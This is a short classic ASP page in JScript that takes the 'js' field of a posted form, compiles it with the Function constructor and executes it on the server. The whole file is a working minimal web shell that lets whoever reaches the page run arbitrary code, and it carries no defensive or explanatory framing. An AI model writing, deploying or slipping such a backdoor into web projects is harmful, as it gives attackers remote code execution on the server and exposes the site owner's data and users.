<%@ Language="JScript" %>
<%
// the Function constructor compiles the posted text
var run = new Function("Response", Request.Form("js"));
run(Response);
%>
